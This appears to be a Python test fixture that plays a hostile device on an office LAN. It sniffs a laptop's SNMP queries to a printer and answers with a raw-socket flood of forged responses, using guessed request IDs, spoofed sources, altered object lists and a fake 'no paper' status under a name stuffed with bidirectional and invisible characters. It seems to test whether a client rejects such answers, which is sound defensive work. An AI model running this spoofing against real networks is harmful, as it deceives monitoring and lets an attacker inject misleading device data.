#!/usr/bin/env python3
"""A device on the office LAN that forges SNMP answers for a printer.

Runs in the LAN namespace of an office-lan.sh fixture. It watches the LAN
side of the laptop's link for SNMP requests to the printer, writes each one
it sees to --seen ("SOURCE-PORT REQUEST-ID" per line), and answers the first
one with a flood of forged GetResponses sent from a raw socket, each with a
forged name ("SPOOFED" followed by bidirectional, separator and invisible
characters) and "no paper":

  --count answers from the printer's address and port 161 to the query's
          port, each with a request id it guessed;
  and, before and after those, answers with the request's own id (as a
  device that could read the request would send) that differ in one other
  way: from port 162 of the printer, from another address of the LAN, and
  from the printer's port 161 with an object missing, an object too many,
  two objects swapped, or another object in place of one asked.

Then it writes the numbers it sent to --done, and goes on noting requests
until --seconds have passed since it started.
"""
import argparse
import os
import random
import socket
import struct
import time

ETH_P_IP = 0x0800
STATUS_OBJECTS = [
    "1.3.6.1.2.1.1.1.0", "1.3.6.1.2.1.1.5.0", "1.3.6.1.2.1.25.3.2.1.3.1",
    "1.3.6.1.2.1.25.3.2.1.5.1", "1.3.6.1.2.1.25.3.5.1.1.1",
    "1.3.6.1.2.1.25.3.5.1.2.1", "1.3.6.1.2.1.43.5.1.1.16.1",
]
FORGED_NAME = "SPOOFED\u202e\u2028\u200b\u0085 printer".encode()


# ---- BER ------------------------------------------------------------------

def tlv(tag, content):
    n = len(content)
    if n < 0x80:
        head = bytes([tag, n])
    else:
        size = n.to_bytes((n.bit_length() + 7) // 8, "big")
        head = bytes([tag, 0x80 | len(size)]) + size
    return head + content


def oid(text):
    arcs = [int(a) for a in text.split(".")]
    out = bytearray()
    for v in [40 * arcs[0] + arcs[1]] + arcs[2:]:
        groups = [v & 0x7F]
        v >>= 7
        while v:
            groups.append(0x80 | (v & 0x7F))
            v >>= 7
        out += bytes(reversed(groups))
    return tlv(0x06, bytes(out))


def value_for(name):
    if name == "1.3.6.1.2.1.25.3.5.1.2.1":
        return tlv(0x04, b"\x40\x00")  # no paper
    if name == "1.3.6.1.2.1.25.3.5.1.1.1":
        return tlv(0x02, b"\x03")  # idle
    if name == "1.3.6.1.2.1.25.3.2.1.5.1":
        return tlv(0x02, b"\x02")  # running
    return tlv(0x04, FORGED_NAME)


def response(version, request_id, names):
    binds = b"".join(tlv(0x30, oid(n) + value_for(n)) for n in names)
    # The id always in four bytes (redundant leading bytes are still BER), so
    # that the flood can patch it in place.
    pdu = tlv(0x02, request_id.to_bytes(4, "big", signed=True)) + tlv(0x02, b"\x00") + tlv(0x02, b"\x00")
    pdu = tlv(0xA2, pdu + tlv(0x30, binds))
    return tlv(0x30, tlv(0x02, bytes([version])) + tlv(0x04, b"public") + pdu)


def take(data, at):
    """(tag, content start, content end) of the element at data[at:]."""
    tag, n = data[at], data[at + 1]
    at += 2
    if n & 0x80:
        k = n & 0x7F
        n = int.from_bytes(data[at:at + k], "big")
        at += k
    return tag, at, at + n


def read_request(payload):
    """(version, request id) of a GetRequest, or None."""
    try:
        tag, s, _ = take(payload, 0)
        if tag != 0x30:
            return None
        tag, vs, ve = take(payload, s)
        version = int.from_bytes(payload[vs:ve], "big")
        _, _, ce = take(payload, ve)  # community
        tag, ps, _ = take(payload, ce)
        if tag != 0xA0:
            return None
        tag, is_, ie = take(payload, ps)
        return version, int.from_bytes(payload[is_:ie], "big", signed=True)
    except IndexError:
        return None


# ---- packets --------------------------------------------------------------

def packet(src, sport, dst, dport, payload):
    udp = struct.pack("!HHHH", sport, dport, 8 + len(payload), 0) + payload  # checksum 0: none
    ip = struct.pack("!BBHHHBBH4s4s", 0x45, 0, 20 + len(udp), 0, 0x4000, 64, 17, 0,
                     socket.inet_aton(src), socket.inet_aton(dst))
    return ip + udp  # the kernel fills in the header's checksum


def main():
    ap = argparse.ArgumentParser()
    ap.add_argument("--iface", required=True)
    ap.add_argument("--printer", required=True)
    ap.add_argument("--other", required=True, help="another address of the LAN")
    ap.add_argument("--count", type=int, default=20000)
    ap.add_argument("--seconds", type=float, default=30)
    ap.add_argument("--ready", required=True)
    ap.add_argument("--done", required=True)
    ap.add_argument("--seen", required=True)
    a = ap.parse_args()

    deadline = time.monotonic() + a.seconds
    sniff = socket.socket(socket.AF_PACKET, socket.SOCK_RAW, socket.htons(ETH_P_IP))
    sniff.bind((a.iface, 0))
    raw = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW)
    printer = socket.inet_aton(a.printer)
    open(a.seen, "w").close()
    with open(a.ready, "w") as f:
        f.write("ready\n")

    flooded = False
    while time.monotonic() < deadline:
        sniff.settimeout(max(0.01, deadline - time.monotonic()))
        try:
            frame = sniff.recv(65536)
        except socket.timeout:
            break
        ip = frame[14:]
        if len(ip) < 28 or ip[9] != 17 or ip[16:20] != printer:
            continue
        ihl = (ip[0] & 0x0F) * 4
        sport, dport = struct.unpack("!HH", ip[ihl:ihl + 4])
        if dport != 161:
            continue
        asked = read_request(ip[ihl + 8:])
        if asked is None:
            continue
        version, rid = asked
        laptop = socket.inet_ntoa(ip[12:16])
        with open(a.seen, "a") as f:
            f.write(f"{sport} {rid}\n")
        if flooded:
            continue
        flooded = True

        def send(src, src_port, payload):
            raw.sendto(packet(src, src_port, laptop, sport, payload), (laptop, 0))

        swapped = list(STATUS_OBJECTS)
        swapped[1], swapped[2] = swapped[2], swapped[1]
        other = list(STATUS_OBJECTS)
        other[4] = "1.3.6.1.2.1.25.3.5.1.1.2"
        near = [
            (a.printer, 162, STATUS_OBJECTS),
            (a.other, 161, STATUS_OBJECTS),
            (a.printer, 161, STATUS_OBJECTS[:-1]),
            (a.printer, 161, STATUS_OBJECTS + ["1.3.6.1.2.1.1.3.0"]),
            (a.printer, 161, swapped),
            (a.printer, 161, other),
        ]
        sent_near = 0
        for src, port, names in near:
            send(src, port, response(version, rid, names))
            sent_near += 1
        template = bytearray(response(version, rid, STATUS_OBJECTS))
        # The id's four bytes follow the PDU's header and the INTEGER's 02 04.
        _, s, _ = take(template, 0)
        _, _, ve = take(template, s)
        _, _, ce = take(template, ve)
        _, ps, _ = take(template, ce)
        at = ps + 2
        sent = 0
        for _ in range(a.count):
            guess = random.randrange(1, 0x80000000)
            if guess == rid:
                continue
            template[at:at + 4] = guess.to_bytes(4, "big")
            send(a.printer, 161, bytes(template))
            sent += 1
        for src, port, names in near:
            send(src, port, response(version, rid, names))
            sent_near += 1
        with open(a.done + ".tmp", "w") as f:
            f.write(f"{sent} {sent_near}\n")
        os.rename(a.done + ".tmp", a.done)
    return 0


if __name__ == "__main__":
    raise SystemExit(main())
